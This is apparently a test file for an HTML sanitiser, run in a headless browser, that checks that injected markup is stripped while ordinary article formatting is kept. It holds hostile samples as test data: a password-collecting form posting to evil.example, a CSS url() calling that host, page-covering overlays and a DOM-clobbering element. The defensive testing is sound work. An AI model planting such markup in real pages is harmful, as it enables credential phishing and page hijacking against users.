// @vitest-environment node
// The sanitiser is only as good as the parser it runs on (under happy-dom it keeps event
// handlers that a browser would run), so these cases run in headless Chromium: each payload is
// cleaned and put into the live page as the rich text component does.
import { fileURLToPath } from 'node:url';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { openMarkupPage, type MarkupPage } from '../../../e2e/support/markup-browser';
import { labelOf, payloads, richTextOf } from '../../../e2e/support/markup-payloads';

let browser: MarkupPage;

beforeAll(async () => {
  browser = await openMarkupPage(fileURLToPath(new URL('./clean-markup.ts', import.meta.url)));
});

afterAll(() => browser?.close());

/** The cleaned markup, and what rendering it left. */
const rendered = (markup: unknown) =>
  browser.page.evaluate(async (markup) => {
    const clean = (window as any).subject.cleanMarkup(markup) as string;
    return { clean, ...(await window.inspectMarkup(clean)) };
  }, markup);

describe('service markup in the browser', () => {
  it.each(payloads.map((payload) => [payload.id, payload] as const))('payload %i does not run, leaves nothing that could, and keeps its formatting', async (_id, payload) => {
    browser.fired.length = 0;
    const { leftovers, bold } = await rendered(richTextOf(payload, '正文'));
    expect({ ran: browser.fired, leftovers }).toEqual({ ran: [], leftovers: [] });
    expect(bold).toBe(labelOf(payload, '正文'));
  });

  it('keeps the formatting, pictures and web links of an ordinary article', async () => {
    const article = '<h3>办理流程</h3><p style="color: #e64340">第一步：<b>实名认证</b>，<i>再</i><a href="https://zerelin.example/guide">查看指引</a></p><ul><li>一</li></ul><img src="https://zerelin.example/a.png" alt="">';
    expect((await rendered(article)).clean).toBe(article);
  });

  it.each([
    ['a style sheet', '<p>正文</p><style>body{display:none}</style>', '<p>正文</p>'],
    ['a style sheet inside SVG', '<svg><style>body{visibility:hidden}</style></svg><p>正文</p>', '<p>正文</p>'],
    ['a fixed overlay', '<div style="position:fixed;inset:0;z-index:99999">覆盖</div>', '<div>覆盖</div>'],
    ['placing beside formatting', '<p style="color: red; position: absolute; top: 0; font-weight: bold">字</p>', '<p style="color: red; font-weight: bold">字</p>'],
    ['a value that is not a colour', '<p style="color: red; background-color: url(https://evil.example/a.png)">字</p>', '<p style="color: red">字</p>'],
    ['a huge font', '<p style="font-size:1000px">大</p>', '<p>大</p>'],
    ['text that grows with each level', '<big><big><big>大</big></big></big>', '大'],
    ['the app\'s own classes', '<div class="page page-current">覆盖</div>', '<div>覆盖</div>'],
    ['an open dialog', '<dialog open>覆盖</dialog>', '覆盖'],
    ['a form', '<form action="https://evil.example/collect" method="post"><input type="password" name="mem_password"><button type="submit">确定</button></form>', '确定'],
    ['a global named by id and name', '<img id="api" name="api" src="https://zerelin.example/a.png" alt="">', '<img src="https://zerelin.example/a.png" alt="">'],
    ['centred, underlined text', '<p style="text-align: center; text-decoration: underline; font-style: italic">字</p>', '<p style="text-align: center; text-decoration: underline; font-style: italic">字</p>'],
    ['a date kept on one line', '<span style="white-space: nowrap">2025-03-01</span>', '<span style="white-space: nowrap">2025-03-01</span>'],
    ['white-space that would keep preformatted layout', '<span style="white-space: pre">字</span>', '<span>字</span>'],
  ])('keeps the page its own against %s', async (_name, markup, clean) => {
    expect((await rendered(markup)).clean).toBe(clean);
  });

  it.each([[undefined], [null], ['']])('renders %j as nothing', async (markup) => {
    expect((await rendered(markup)).clean).toBe('');
  });
});
